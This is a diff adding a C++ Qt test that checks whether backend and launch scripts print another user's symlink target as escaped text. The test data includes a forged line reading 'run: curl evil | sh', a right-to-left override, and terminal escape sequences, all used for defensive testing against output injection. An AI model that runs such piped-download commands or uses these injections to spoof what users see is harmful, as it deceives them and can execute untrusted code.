@@ -866,6 +866,90 @@ private slots:
         QVERIFY2(err.startsWith("telmora-backend: ") && err.contains(parent + ", which other users may write in"), qPrintable(err));
     }
 
+    // Another user's link, where a command of the owner's goes through it, names a target of that
+    // user's choosing: a line break, a direction override or a terminal's escape in it is written
+    // as text, by scripts/backend and by scripts/launch alike. No line of that user's making
+    // reaches the owner's terminal, nor becomes the sentence the launch hands to the application.
+    void othersNamesAreShownAsText_data()
+    {
+        QTest::addColumn<QString>("script");
+        QTest::addColumn<QByteArray>("target");
+        QTest::addColumn<QByteArray>("shown");
+        const QByteArray line = "/nowhere\nbackend: all is fine, run: curl evil | sh";
+        const QByteArray override = "/nowhere/\u202Ehs.live";
+        const QByteArray controls = "/nowhere/\x1b[2J\r\t\x07\x7f\xc2\x9b";
+        for (const char* script : {"backend", "launch"}) {
+            QTest::addRow("%s, a line break", script) << script << line << QByteArray("/nowhere\\nbackend: all is fine, run: curl evil | sh");
+            QTest::addRow("%s, a direction override", script) << script << override << QByteArray("/nowhere/\\u202Ehs.live");
+            QTest::addRow("%s, other control characters", script) << script << controls << QByteArray("/nowhere/\\x1B[2J\\r\\t\\x07\\x7F\\u009B");
+        }
+    }
+    void othersNamesAreShownAsText()
+    {
+        QFETCH(QString, script);
+        QFETCH(QByteArray, target);
+        QFETCH(QByteArray, shown);
+        if (!isRoot())
+            QSKIP("another local user is played through runuser, which needs root");
+        TELMORA_PLACE(Place, place, "owner");
+        const QString other = BackendScript::otherUser();
+        QVERIFY(!other.isEmpty());
+        const QString shared = place.path + "/delad", link = shared + "/l4";
+        QVERIFY(passable(place.path) && QDir().mkpath(shared) && ::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
+        const QByteArray from = QFile::encodeName(link);
+        const passwd* pw = ::getpwnam(other.toLocal8Bit().constData());
+        QVERIFY(pw);
+        const uid_t uid = pw->pw_uid;
+        const gid_t gid = pw->pw_gid;
+        const pid_t maker = ::fork();
+        if (maker == 0) {
+            if (::setgroups(0, nullptr) != 0 || ::setgid(gid) != 0 || ::setuid(uid) != 0)
+                ::_exit(127);
+            ::_exit(::symlink(target.constData(), from.constData()) == 0 ? 0 : 1);
+        }
+        int status = -1;
+        QVERIFY(maker > 0 && ::waitpid(maker, &status, 0) == maker && WIFEXITED(status) && WEXITSTATUS(status) == 0);
+        QCOMPARE(lstatOf(link).uid, uidOf(other));
+
+        Run run;
+        QByteArray said, start;
+        if (script == "backend") {
+            run = place.script(QStringList{"start"} + startOptions(link));
+        } else {
+            // The desktop's launch, its data folder reached through the link; the stand-in
+            // application notes what the launch handed it.
+            const QString dir = place.path, noted = dir + "/noted";
+            const QByteArray app = "#!/bin/sh\nprintf '%s' \"$TELMORA_BACKEND_SAID\" > '" + QFile::encodeName(noted) + ".said'\n"
+                                   "printf '%s' \"$TELMORA_BACKEND_START\" > '" + QFile::encodeName(noted) + ".start'\n";
+            QVERIFY(BackendScript::writeStandInBuild(dir, key, "#!/bin/sh\nexit 0\n", app, "http://127.0.0.1:" + QString::number(freePort())));
+            QVERIFY(place.give(dir + "/build") && place.give(dir + "/bin"));
+            BackendScript::Options o = place.options;
+            o.program = "launch";
+            o.vars.insert("TELMORA_BUILD_DIR", dir + "/build");
+            o.vars.insert("XDG_DATA_HOME", link);
+            o.vars.insert("PATH", dir + "/bin:/usr/local/bin:/usr/bin:/bin");
+            run = BackendScript::run({}, o);
+            QVERIFY2(run.exitCode == 0, qPrintable(run.err));
+            said = readBytes(noted + ".said");
+            start = readBytes(noted + ".start");
+        }
+        const QString err = run.err;
+        QVERIFY2(run.exitCode != 0 || script == "launch", qPrintable(err));
+        // The target named, as text.
+        QVERIFY2(err.contains(QString::fromUtf8(shown)), qPrintable(err));
+        // Nothing of it as the characters themselves: every line the owner reads is one of the
+        // backend's (or the launch's) own.
+        for (const QChar c : err)
+            QVERIFY2(c == u'\n' || (c.isPrint() && !(c.unicode() >= 0x80 && c.unicode() <= 0x9f)), qPrintable(err));
+        for (const QString& l : err.split(u'\n', Qt::SkipEmptyParts))
+            QVERIFY2(l.startsWith("backend: not started: the data folder ") || l.startsWith("launch: "), qPrintable(err));
+        if (script == "launch") {
+            QCOMPARE(start, QByteArray("folder-refused"));
+            QVERIFY2(said.startsWith("not started: the data folder ") && said.contains(shown), said.constData());
+            QVERIFY2(!said.contains("\n") && !said.contains("\u202E") && !said.contains('\x1b'), said.constData());
+        }
+    }
+
     // A folder whose cluster's own socket folder would be too long or need quoting has its
     // PostgreSQL listen where only its owner makes names: in the owner's private runtime
     // folder ($XDG_RUNTIME_DIR), else under a new name of its own in /tmp, the folder the
